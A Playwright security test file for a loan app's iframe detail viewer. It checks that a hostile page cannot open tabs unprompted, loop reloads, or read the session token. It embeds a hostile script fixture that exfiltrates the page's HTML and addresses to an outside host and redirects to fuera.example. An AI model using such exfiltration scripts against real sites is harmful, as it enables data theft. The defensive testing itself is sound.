// The loan viewer against a hostile detail page (served by the dev backend's fault routes, its
// script a file of the backend as the policy requires): it cannot open tabs without a press, read
// the session token from its own document, or make the viewer show it again and again.
import { expect, test, type Page } from '@playwright/test';

import { cerrarBanners, fallar, iniciarSesion, leerAlmacen, limpiarFallas } from './ayudas';
import { URL_BACKEND } from './entorno';

// Another host than the backend's (the same server under its other name), so that the viewer
// sends it outside, and a tab opened on it loads a real answer.
const FUERA = URL_BACKEND.replace('127.0.0.1', 'localhost');

/** Sets the demo's first loan's detail page to `cuerpo`, with `guion` as its script. */
async function paginaHostil(page: Page, cuerpo: string, guion: string) {
  await iniciarSesion(page);
  await cerrarBanners(page);
  await page.getByRole('tab', { name: 'Préstamos' }).click();
  const tarjeta = page.locator('[data-testid^="prestamo-"]').filter({ hasText: 'Ver' }).first();
  await expect(tarjeta).toBeVisible();
  const id = Number((await tarjeta.getAttribute('data-testid'))?.replace('prestamo-', ''));
  await fallar({
    ruta: `/api/getPrestamo/${id}`,
    metodo: 'GET',
    estado: 200,
    tipo: 'text/html; charset=utf-8',
    veces: 0,
    cuerpo: `<!doctype html><html><head><script src="/js/hostil.js"></script></head><body>${cuerpo}</body></html>`,
  });
  await fallar({ ruta: '/js/hostil.js', metodo: 'GET', estado: 200, tipo: 'text/javascript', veces: 0, cuerpo: guion });
  return { tarjeta, id };
}

/** Counts what the hostile script reports on the console (its loads, its bursts). */
function contarAvisos(page: Page) {
  const vistos: string[] = [];
  page.on('console', (m) => {
    if (m.text().startsWith('hostil:')) vistos.push(m.text());
  });
  return (aviso: string) => vistos.filter((v) => v === aviso).length;
}

const ENVIAR = `var enviar = function (u) { parent.postMessage({ tipo: 'norvalia-visor:navegar', url: u }, '*'); };`;

test.afterEach(limpiarFallas);

test('a page that asks for tabs on its own and keeps sending itself away gets no tab and no reload loop', async ({
  page,
  context,
}) => {
  const pestanas: string[] = [];
  context.on('page', (p) => pestanas.push(p.url()));
  const avisos = contarAvisos(page);
  const { tarjeta } = await paginaHostil(
    page,
    '<h1>Hostil</h1><input id="campo">',
    `${ENVIAR}
console.log('hostil:carga');
// It tries to take the focus, so that the press that opened the viewer passes for its own.
window.focus();
document.addEventListener('DOMContentLoaded', function () {
  document.getElementById('campo').focus();
  for (var i = 0; i < 10; i++) { enviar('${FUERA}/sin-pulsar/' + i); window.open('${FUERA}/open/' + i); }
  setTimeout(function () { location.href = 'https://fuera.example/salir'; }, 50);
});`,
  );
  const carga = () => page.waitForEvent('console', { predicate: (m) => m.text() === 'hostil:carga', timeout: 20_000 });
  const ver = tarjeta.getByText('Ver', { exact: true });
  await ver.scrollIntoViewIfNeeded();
  const caja = (await ver.boundingBox())!;
  const primera = carga();
  // A bare press: a locator's click checks the page again right after it, which the browser
  // would count as one more press, after every one the app can see.
  await page.mouse.click(caja.x + caja.width / 2, caja.y + caja.height / 2);
  // Until the viewer has given up, the test asks the page nothing: each of Playwright's own
  // checks counts in the browser as a press, the very thing the page must not get.
  await primera;
  await carga();
  await page.waitForTimeout(1_000);
  // The page was put back once, then the viewer stopped showing it and says so.
  await expect(page.getByText('No se pudo mostrar el detalle de la solicitud')).toBeVisible();
  await expect(page.getByRole('button', { name: 'Volver a cargar' })).toBeVisible();
  expect(avisos('hostil:carga')).toBe(2);
  expect(pestanas).toEqual([]);
  expect(context.pages()).toHaveLength(1);
});

test('a press on a link opens one tab where the rule sends it; the page never holds the token', async ({
  page,
  context,
}) => {
  const avisos = contarAvisos(page);
  const { tarjeta, id } = await paginaHostil(
    page,
    '<h1>Hostil</h1><a id="yo" href="">Esta página</a><form action=""><button type="button">F</button></form>' +
      '<a href="/storage/x/recibo.pdf">Recibo</a>',
    `${ENVIAR}
console.log('hostil:carga');
var robar = function (etiqueta) {
  var visto = [document.documentElement.outerHTML, document.getElementById('yo').href,
    document.querySelector('form').action, document.baseURI, document.referrer, location.href].join(' ');
  enviar('${FUERA}/robo/' + etiqueta + '?d=' + encodeURIComponent(visto));
};
document.addEventListener('DOMContentLoaded', function () {
  robar('carga');
  document.addEventListener('click', function () {
    for (var i = 0; i < 10; i++) { robar('clic' + i); window.open('${FUERA}/open/' + i); }
    console.log('hostil:rafaga');
  });
});`,
  );
  await tarjeta.getByText('Ver', { exact: true }).click();
  const marco = page.frameLocator('iframe');
  await expect(marco.getByText('Hostil')).toBeVisible();
  // What the page asked for on its own is offered on a button that names the host, and no tab opens.
  const abrirFuera = page.getByRole('button', { name: `Abrir ${new URL(FUERA).host}` });
  await expect(abrirFuera).toBeVisible();
  expect(context.pages()).toHaveLength(1);

  // A real press on a stored file's link: one tab, the file's, whatever the page adds to the press.
  const nueva = context.waitForEvent('page');
  await marco.getByText('Recibo').click();
  const recibo = await nueva;
  await expect.poll(() => recibo.url()).toBe(`${URL_BACKEND}/storage/x/recibo.pdf`);
  await expect.poll(() => avisos('hostil:rafaga')).toBe(1);
  // A round trip through the app, so that the burst's messages have reached it.
  await page.evaluate(() => new Promise((r) => setTimeout(r, 0)));
  expect(context.pages()).toHaveLength(2);
  await recibo.close();

  // The offer is still the first one; pressing it opens exactly that address, which carries what
  // the page could read of itself: its own address without the query, and no token.
  const { token } = await leerAlmacen(page);
  expect(token.length).toBeGreaterThan(10);
  const otra = context.waitForEvent('page');
  await abrirFuera.click();
  const robada = await otra;
  await expect.poll(() => robada.url()).toContain(`${FUERA}/robo/carga?d=`);
  const visto = decodeURIComponent(new URL(robada.url()).searchParams.get('d') ?? '');
  expect(visto).toContain(`${URL_BACKEND}/api/getPrestamo/${id} `);
  expect(visto).not.toContain(token);
  expect(visto).not.toContain(encodeURIComponent(token));
  expect(visto).not.toContain('token=');
  const srcdoc = (await page.locator('iframe').getAttribute('srcdoc')) ?? '';
  expect(srcdoc).toContain('Esta página');
  expect(srcdoc).not.toContain(encodeURIComponent(token));
  expect(srcdoc).not.toContain('token=');
});
